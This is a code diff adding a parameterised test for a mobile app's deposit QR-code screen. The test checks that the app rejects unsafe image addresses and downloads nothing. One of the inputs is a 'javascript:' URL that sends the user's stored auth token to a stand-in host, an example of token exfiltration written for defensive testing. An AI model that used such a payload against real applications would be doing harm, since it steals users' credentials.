@@ -124,6 +124,26 @@ describe('the QR code', () => {
     expect(screen.queryByTestId('qr-picture')).toBeNull();
   });
 
+  test.each([
+    'javascript:fetch("//x.test/?"+localStorage.authUserToken)//x.png',
+    'data:image/png;base64,iVBORw0KGgo=',
+    'file:///sdcard/Pictures/qr.png',
+    'intent://scan/#Intent;scheme=zxing;end;x.png',
+    '/static/qr/deposit-qr.png',
+    'http://qr.example.test/qr.png',
+    'https://user:pw@qr.example.test/qr.png',
+  ])('the address %s counts as no QR; "Download " then fetches nothing', async (scanr_img) => {
+    double().script('get_deposit_qr.php', { body: { statusCode: '200', scanr_img } });
+    await openDeposit();
+    await waitFor(() => expect(alertSpy).toHaveBeenCalledWith('Error', 'Unable to load QR code. Please try again later.'));
+    expect(screen.getByTestId('qr-spinner')).toBeTruthy();
+    expect(screen.queryByTestId('qr-picture')).toBeNull();
+    await fireEvent.press(screen.getByTestId('download-qr'));
+    await waitFor(() => expect(screen.queryByTestId('download-overlay')).toBeNull());
+    expect(blob.config).not.toHaveBeenCalled();
+    expect(screen.queryByTestId('message-toast')).toBeNull();
+  });
+
   test('loads again on each regain of focus; a later failure keeps the first QR', async () => {
     const server = double();
     const r = await openLoaded();
